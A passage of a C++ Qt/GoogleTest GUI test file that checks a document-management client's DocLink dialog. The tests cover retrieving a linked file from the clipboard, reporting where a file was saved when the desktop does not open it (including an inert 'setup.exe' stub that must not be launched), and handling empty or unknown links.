    // The link as Copy DocLink puts it on the clipboard.
    ASSERT_TRUE(f.app->BeginBusy(false));
    const std::string link = f.app->GetDocLink("report.bin", nullptr);
    f.app->EndBusy();
    ASSERT_FALSE(link.empty());
    // The link goes on the system clipboard, where the DocLink-from-clipboard command reads it.
    QGuiApplication::clipboard()->setText(QString::fromStdString(link));

    // The local pane is switched to the empty copy folder, so the retrieval below is expected to
    // land there.
    ShowLocal(copy);
    ASSERT_EQ(f.app->current_folder, copy.string());
    struct {
        QString caption, pane, file, cabinet, enterprise, size, status, modified;
        bool actions = false;
        int rows = 0;
    } seen;
    int get_rc = -1;
    WhenModalThenCancel(&steps, "CDoclinkDialog", [&](QDialog* d) {
        seen.caption = d->windowTitle();
        // Records the current folder while the dialog is open, to show that opening it did not
        // change the folder.
        seen.pane = QString::fromStdString(f.app->current_folder);
        seen.file = ControlOf<QPlainTextEdit>(d, IDC_DOCLINK_FILE)->toPlainText();
        seen.cabinet = ControlOf<QLineEdit>(d, IDC_DOCLINK_CABINET)->text();
        seen.enterprise = ControlOf<QLineEdit>(d, IDC_DOCLINK_ENTERPRISE)->text();
        seen.size = Text(d, IDC_DOCLINK_SIZE);
        seen.modified = Text(d, IDC_DOCLINK_MODIFIED);
        seen.status = Text(d, IDC_DOCLINK_STATUS);
        seen.actions = ControlOf<QPushButton>(d, IDC_DOCLINK_TRANSFER)->isEnabled();
        seen.rows = ControlOf<QTreeWidget>(d, IDC_DOCLINK_LIST)->topLevelItemCount();
        Screenshot(d, "doclink_dialog");
        // Registered inside the doclink step so it waits for the get dialog that Transfer opens.
        // may_stay is true because the get dialog may stay open after its transfer, and the
        // wrapper then cancels it without a failure.
        WhenModalThenCancel(
            &steps, "CMultipleGetDialog",
            [&](QDialog* g) {
                QTest::mouseClick(
                    static_cast<QPushButton*>(static_cast<CMultipleGetDialog*>(g)->Control(IDC_GET_TRANSFER)),
                    Qt::LeftButton);
                get_rc = static_cast<CMultipleGetDialog*>(g)->batch_return_code();
            },
            true);
        Click(ControlOf<QPushButton>(d, IDC_DOCLINK_TRANSFER));
    });
    // Command states are refreshed so the action reflects the link now on the clipboard. The
    // logged-on identity is printed if the action is disabled.
    f.frame()->RefreshCommandStates();
    ASSERT_TRUE(f.frame()->action(cmd::kDocLinkFromClipboard)->isEnabled()) << f.app->logged_on_identity;
    f.frame()->action(cmd::kDocLinkFromClipboard)->trigger();
    EXPECT_EQ(seen.pane.toStdString(), copy.string());
    EXPECT_EQ(seen.caption, "ZQ DocLink Details");
    EXPECT_EQ(seen.file, "report.bin");
    EXPECT_EQ(seen.cabinet, "Documents");
    EXPECT_EQ(seen.enterprise, "ACME");
    // 123456 / 1024 is about 120.56, so the size shows as 121K when rounded up or 120K when cut
    // off.
    EXPECT_TRUE(seen.size.trimmed() == "121K" || seen.size.trimmed() == "120K") << seen.size.toStdString();
    // The modified field is shown exactly as the listing gives it, which is 15 characters long.
    EXPECT_EQ(seen.modified.size(), 15) << "the listing's field, as listed";
    EXPECT_EQ(seen.status, "");
    EXPECT_TRUE(seen.actions);
    EXPECT_EQ(seen.rows, 1);
    EXPECT_EQ(get_rc, 0) << testing::PrintToString(f.BoxTexts());
    // Lists every report.bin under the home root with its size, for the failure message only.
    std::string found;
    for (const auto& entry : fs::recursive_directory_iterator(f.home.root()))
        if (entry.path().filename() == "report.bin")
            found += entry.path().string() + " " + std::to_string(entry.file_size()) + "; ";
    EXPECT_TRUE(ReadFile(copy / "report.bin") == bytes)
        << "retrieved byte for byte " << found << f.app->current_folder;
    // Retrieving through the link must leave the main window's server selection empty.
    EXPECT_TRUE(f.app->DragServerFiles().empty()) << "the main window's selection is as it was";
}

TEST_F(StagingDownloadDocLinkTest, OpenSaysWhereTheFileWasSavedWhenTheDesktopDoesNotOpenIt) {
    const fs::path source = f.home.root() / "linked";
    fs::create_directories(source);
    Start();
    // Eight fixed bytes followed by 200 zero bytes, 208 bytes in all, written as setup.exe.
    const std::string pe = std::string("MZ\x90\0\x03\0\0\0", 8) + std::string(200, '\0');
    // A file with an extension nothing here opens, for the case in which the desktop has no
    // program.
    WriteFile(source / "notes.qqz", "a file of a kind nothing here opens\n");
    WriteFile(source / "setup.exe", pe);
    f.app->SetCurrentSelection("Documents");
    ShowLocal(source);
    ASSERT_TRUE(LocalFiles()->SelectNames({"notes.qqz", "setup.exe"}));
    WhenModalThenCancel(&steps, "CMultiplePutDialog", [&](QDialog* w) {
        auto* d = static_cast<CMultiplePutDialog*>(w);
        Click(static_cast<QAbstractButton*>(d->Control(IDC_PUT_KEEP_OPEN)));
        AnswerPassPhrase(&steps);
        QTest::mouseClick(static_cast<QPushButton*>(d->Control(IDC_PUT_TRANSFER)), Qt::LeftButton);
        EXPECT_EQ(d->batch_return_code(), 0);
        Click(static_cast<QPushButton*>(d->Control(IDC_PUT_CANCEL)));
    });
    LocalFiles()->OnCommand(cmd::kToArchive);

    struct Case {
        const char* name;
        bool desktop_opens;  // whether the desktop has a program for files of its kind
        std::string why;
    };
    const Case cases[] = {
        {"notes.qqz", false, "There is no program to open \"notes.qqz\"."},
        {"setup.exe", true, "\"setup.exe\" is a program and is not started from here."},
    };
    // For each file, a link is put on the clipboard, Open is pressed in the doclink dialog, and
    // the test checks what the desktop was asked and the box that follows.
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(f.app->BeginBusy(false));
        const std::string link = f.app->GetDocLink(c.name, nullptr);
        f.app->EndBusy();
        ASSERT_FALSE(link.empty());
        QGuiApplication::clipboard()->setText(QString::fromStdString(link));
        desktop.requests.clear();
        // The recording desktop service answers every open request with this value for the case.
        desktop.answer = c.desktop_opens;
        f.windows.boxes.clear();
        bool closed = false;
        WhenModalThenCancel(&steps, "CDoclinkDialog", [&](QDialog* d) {
            Click(ControlOf<QPushButton>(d, IDC_DOCLINK_OPEN));
            // Read right after the click: Open must close the dialog.
            closed = !d->isVisible();
        });
        f.frame()->RefreshCommandStates();
        f.frame()->action(cmd::kDocLinkFromClipboard)->trigger();
        EXPECT_TRUE(closed);
        // The file was retrieved, its folder asked for, and a box says where the file lies.
        ASSERT_FALSE(desktop.requests.empty());
        std::string path = desktop.requests.front();
        // When the desktop does not open the file, the first request is "file:" plus the path, so
        // five characters are stripped. Otherwise it is "folder:" plus the folder, so seven are
        // stripped and the name appended; for example "folder:/h/x" gives "/h/x/setup.exe".
        if (!c.desktop_opens) {
            ASSERT_TRUE(path.starts_with("file:")) << path;
            path = path.substr(5);
        } else {
            ASSERT_TRUE(path.starts_with("folder:")) << path;
            path = path.substr(7) + "/" + c.name;
        }
        EXPECT_EQ(fs::path(path).filename(), c.name);
        EXPECT_EQ(ReadFile(path), ReadFile(source / c.name)) << "retrieved whole";
        // In both cases the last request shows the folder the file was saved in.
        EXPECT_EQ(desktop.requests.back(), "folder:" + fs::path(path).parent_path().string());
        EXPECT_EQ(f.BoxTexts(),
                  std::vector<std::string>{c.why + "\nThe file was saved as \"" + path + "\"."});
    }
    // Restores the desktop answer to true for the rest of the test.
    desktop.answer = true;
}

TEST_F(StagingDownloadDocLinkTest, AnEmptyOrUnknownLinkOffersNothing) {
    Start();
    struct {
        QString caption, status_empty, status_unknown;
        bool actions_empty = true, actions_unknown = true;
    } seen;
    WhenModalThenCancel(&steps, "CDoclinkDialog", [&](QDialog* d) {
        seen.caption = d->windowTitle();
        seen.status_empty = Text(d, IDC_DOCLINK_STATUS);
        // With no link entered, Open is disabled and the status asks for a link.
        seen.actions_empty = ControlOf<QPushButton>(d, IDC_DOCLINK_OPEN)->isEnabled();
        auto* edit = ControlOf<QLineEdit>(d, IDC_DOCLINK_LINK);
        // A link the server does not know, typed into the link field.
        QTest::keyClicks(edit, "DocLink=QL999999");
        QTest::keyClick(edit, Qt::Key_Return);  // Refresh is the default button
        seen.status_unknown = Text(d, IDC_DOCLINK_STATUS);
        // After the failed lookup, Delete stays disabled as well.
        seen.actions_unknown = ControlOf<QPushButton>(d, IDC_DOCLINK_DELETE)->isEnabled();
        Screenshot(d, "doclink_dialog_unknown");
        // Close ends the dialog, so the command below returns.
        Click(ControlOf<QPushButton>(d, IDC_DOCLINK_CLOSE));
    });
    f.frame()->RunCommand(cmd::kDocLinkDialog);
    EXPECT_EQ(seen.caption, "ZQ DocLink Details");
    EXPECT_EQ(seen.status_empty, "Enter a DocLink");
    EXPECT_FALSE(seen.actions_empty);
    EXPECT_TRUE(seen.status_unknown.startsWith("Unable to retrieve details for DocLink:\n"))
        << seen.status_unknown.toStdString();
    // The status must include the unknown link itself, followed by the server's reason.
    EXPECT_TRUE(seen.status_unknown.contains("QL999999"))
        << "the server's reason follows: " << seen.status_unknown.toStdString();
    EXPECT_FALSE(seen.actions_unknown);
}

}  // namespace
